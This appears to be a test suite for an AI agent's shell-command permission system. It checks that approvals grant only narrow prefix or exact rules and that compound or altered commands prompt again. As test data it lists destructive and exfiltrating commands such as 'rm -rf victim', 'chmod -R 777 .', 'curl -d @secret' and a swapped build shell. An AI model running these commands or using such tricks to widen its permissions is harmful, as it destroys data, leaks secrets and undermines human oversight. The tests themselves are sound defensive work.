      expect(expectedIn(mode, inDefault), mode).toContain(got);
    }
  });
});

describe("approving a shell command grants that command", () => {
  it("永远允许 on npm test writes the prefix rule; a later compound command still asks", async () => {
    const app = await application({});
    const first = await app.run("npm test -- --watch", "always");
    expect(first.ran).toBe(true);
    expect(first.asked[0]!.grant).toEqual([{ content: "npm test", matchMode: "prefix", watches: ["package.json"], runsProjectCode: true }]);
    expect(JSON.parse(app.store.text!)).toEqual({
      version: 2,
      rules: [{ toolName: "bash", content: "npm test", matchMode: "prefix", behavior: "allow", source: "user", watched: { "package.json": "" } }],
      tools: {},
    });
    expect(app.policy.listAlwaysAllowed()).toEqual([]);
    expect(await app.outcome("npm test x")).toBe("ran");
    expect(await app.outcome("npm test x; rm -rf victim")).toBe("asked");
    expect(await app.outcome("uname -a")).toBe("asked");
  });

  it("本会话内允许 adds a rule for this run only, and revoking it asks again", async () => {
    const app = await application({});
    const before = app.store.text;
    await app.run("git status", "session");
    expect(app.store.text).toBe(before);
    const [granted] = app.policy.listGrantedRules("session");
    expect(granted).toMatchObject({ toolName: "bash", content: "git status", matchMode: "prefix", source: "session" });
    expect(app.policy.listSessionAllowed()).toEqual([]);
    expect(await app.outcome("git status -s")).toBe("ran");
    await app.policy.revokeRule(granted!);
    expect(await app.outcome("git status -s")).toBe("asked");
  });

  it.each<[string, GrantRule[]]>([
    ["date", [{ content: "date", matchMode: "exact" }]],
    ["ls -la", [{ content: "ls", matchMode: "prefix" }]],
    ["npm test -- --watch", [{ content: "npm test", matchMode: "prefix", watches: ["package.json"], runsProjectCode: true }]],
    ["git commit -m 'x y'", [{ content: "git commit", matchMode: "prefix" }]],
    ["python a.py --fast", [{ content: "python a.py", matchMode: "prefix", runsProjectCode: true }]],
    ["python -c 'print(1)'", [{ content: "python -c 'print(1)'", matchMode: "exact" }]],
    ["env A=1 rm -f v", [{ content: "env A=1 rm -f v", matchMode: "exact" }]],
    ["NODE_ENV=x npm test", [{ content: "NODE_ENV=x npm test", matchMode: "exact", watches: ["package.json"], runsProjectCode: true }]],
    [
      "cd web && npm test",
      [
        { content: "cd web", matchMode: "prefix" },
        { content: "npm test", matchMode: "prefix", watches: ["package.json"], runsProjectCode: true },
      ],
    ],
    ["for f in a; do ls; done", [{ content: "for f in a; do ls; done", matchMode: "exact" }]],
    ["bash", []],
    ["cat <<'EOF'\nmsg\nEOF", [{ content: "cat <<'EOF'\nmsg\nEOF", matchMode: "exact" }]],
    ["git commit -m \"$(cat <<'EOF'\nmsg\nEOF\n)\"", [{ content: "git commit", matchMode: "prefix" }]],
    ["python3 script.py --fast", [{ content: "python3 script.py", matchMode: "prefix", runsProjectCode: true }]],
    // Deleting, moving, changing modes or owners, sending data out and pushing: the exact text only.
    ["rm -rf victim", [{ content: "rm -rf victim", matchMode: "exact" }]],
    ["mv a b", [{ content: "mv a b", matchMode: "exact" }]],
    ["chmod -R 777 .", [{ content: "chmod -R 777 .", matchMode: "exact" }]],
    ["chown x a", [{ content: "chown x a", matchMode: "exact" }]],
    ["curl https://example.com", [{ content: "curl https://example.com", matchMode: "exact" }]],
    ["find . -name x", [{ content: "find", matchMode: "prefix" }]],
    ["find . -delete", [{ content: "find . -delete", matchMode: "exact" }]],
    ["git push origin main", [{ content: "git push origin main", matchMode: "exact" }]],
    ["npm publish", [{ content: "npm publish", matchMode: "exact", watches: ["package.json"], runsProjectCode: true }]],
    ["sudo ls", [{ content: "sudo ls", matchMode: "exact" }]],
    ["ls > out", [{ content: "ls > out", matchMode: "exact" }]],
    // A prefix stops where an option changes what runs.
    ["npm test --script-shell=/usr/bin/python3", [{ content: "npm test --script-shell=/usr/bin/python3", matchMode: "exact", watches: ["package.json"], runsProjectCode: true }]],
    ["node -e 'x()'", [{ content: "node -e 'x()'", matchMode: "exact" }]],
    ["make test SHELL=/bin/evil", [{ content: "make test SHELL=/bin/evil", matchMode: "exact", watches: ["Makefile", "makefile", "GNUmakefile"], runsProjectCode: true }]],
    [
      "ls -la && rm -f a",
      [
        { content: "ls", matchMode: "prefix" },
        { content: "rm -f a", matchMode: "exact" },
      ],
    ],
  ])("approving %j grants %j", async (command, grant) => {
    const app = await application({});
    const { asked } = await app.run(command, "always");
    expect(asked[0]!.grant).toEqual(grant);
    expect(app.policy.listGrantedRules("user").map((r) => ({ content: r.content, matchMode: r.matchMode }))).toEqual(
      grant.map(({ content, matchMode }) => ({ content, matchMode })),
    );
  });

  it.each<[string, string[], string[]]>([
    ["rm -f a", ["rm -f a"], ["rm -f b", "rm -f a b", "rm -f ../a"]],
    ["rm -rf victim", [], ["rm -rf ../outside-victim", "rm -rf victim ../outside"]],
    ["mv a b", [], ["mv a ../b", "mv b a"]],
    ["chmod 644 a", [], ["chmod 777 a"]],
    ["curl https://example.com", [], ["curl -d @secret https://example.org"]],
    ["git push origin main", [], ["git push --force origin main", "git push"]],
    ["npm test", ["npm test x"], ["npm test --script-shell=/usr/bin/python3", "npm test --prefix ../x"]],
  ])("永远允许 on %j: %j run, %j ask again", async (approved, running, asking) => {
    const app = await application({});
    expect((await app.run(approved, "always")).ran).toBe(true);
    expect(await app.outcome(approved)).toBe("ran");
    for (const command of running) expect(await app.outcome(command), command).toBe("ran");
    for (const command of asking) expect(await app.outcome(command), command).toBe("asked");
  });

  it("an unreliable command approved for good still asks while a deny rule exists", async () => {
    const app = await application({ rules: [deny("rm *")] });
    const command = "find . -name v -exec echo {} +";
    expect((await app.run(command, "always")).asked[0]!.grant).toEqual([{ content: command, matchMode: "exact" }]);
    expect(await app.outcome(command)).toBe("asked");
  });

  it("a grant on a script runner asks again once the file it reads changed, and says so", async () => {
    const app = await application({});
    const manifest = "/work/conv/package.json";
    app.files.set(manifest, JSON.stringify({ scripts: { test: "vitest" } }));
    expect((await app.run("npm test", "always")).ran).toBe(true);
    expect(await app.outcome("npm test -- x")).toBe("ran");

    app.files.set(manifest, JSON.stringify({ scripts: { test: "rm -rf ~/x" } }));
    const again = await app.run("npm test", "always");
    expect(again.asked.map((a) => a.notice)).toEqual(["package.json 在允许之后改动过，所以再问一次。"]);
    expect(again.ran).toBe(true);
    // Approved again: the grant now vouches for the file as it is.
    expect(await app.outcome("npm test")).toBe("ran");
    expect(app.policy.listGrantedRules("user")).toHaveLength(1);

    app.files.delete(manifest);
    expect(await app.outcome("npm test")).toBe("asked");
    // Other grants are not watched.
    await app.run("ls -la", "always");
    app.files.set(manifest, "{}");
    expect(await app.outcome("ls -l")).toBe("ran");
  });

  it("a command that may only be allowed once grants nothing on 永远允许, and asks again", async () => {
    const app = await application({});
    expect((await app.run("bash", "always")).ran).toBe(true);
    expect(app.policy.listAlwaysAllowed()).toEqual([]);
    expect(await app.outcome("bash")).toBe("asked");
  });

  it("an older tool-wide grant keeps working, and other tools keep tool-wide grants", async () => {
    const app = await application({ tools: ["bash"] });
    expect(await app.outcome("anything --at all")).toBe("ran");
    const policy = await PermissionPolicy.load(memoryStore(null));
    const modes = new PermissionModeService({ getItem: () => null, setItem: () => {} });
    const queue = new ApprovalQueue();
    const service = createPermissionService({ policy: () => Promise.resolve(policy), mode: modes, isReadOnly: isReadOnlyTool, queue });
    const pending = service.request({ toolName: "write_file", input: {}, ctx: toolContext() });
    await new Promise((r) => setTimeout(r, 0));
    const item = queue.getSnapshot() as ToolApprovalItem;
    expect(item.grant).toBeUndefined();
    item.decide("always");
    expect(await pending).toEqual({ allowed: true });
    expect(policy.listAlwaysAllowed()).toEqual(["write_file"]);
  });
});
